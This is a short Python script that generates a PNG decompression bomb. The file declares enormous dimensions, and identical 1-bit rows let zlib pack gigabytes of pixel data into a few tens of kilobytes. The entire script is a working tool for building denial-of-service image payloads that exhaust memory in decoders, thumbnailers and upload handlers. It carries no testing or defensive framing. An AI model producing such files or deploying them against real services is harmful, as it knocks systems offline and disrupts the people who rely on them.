#!/usr/bin/env python3
"""Writes a PNG that declares WIDTH x HEIGHT pixels in a small file: one bit per pixel, all
rows alike, so zlib packs it into a few tens of kilobytes that decode to gigabytes."""
import struct
import sys
import zlib


def chunk(kind, data):
    body = kind + data
    return struct.pack(">I", len(data)) + body + struct.pack(">I", zlib.crc32(body))


def main():
    path, width, height = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    row = b"\0" + b"\xaa" * ((width + 7) // 8)
    packer = zlib.compressobj(9)
    data = bytearray()
    for _ in range(height):
        data += packer.compress(row)
    data += packer.flush()
    with open(path, "wb") as out:
        out.write(b"\x89PNG\r\n\x1a\n")
        out.write(chunk(b"IHDR", struct.pack(">IIBBBBB", width, height, 1, 0, 0, 0, 0)))
        out.write(chunk(b"IDAT", bytes(data)))
        out.write(chunk(b"IEND", b""))


main()
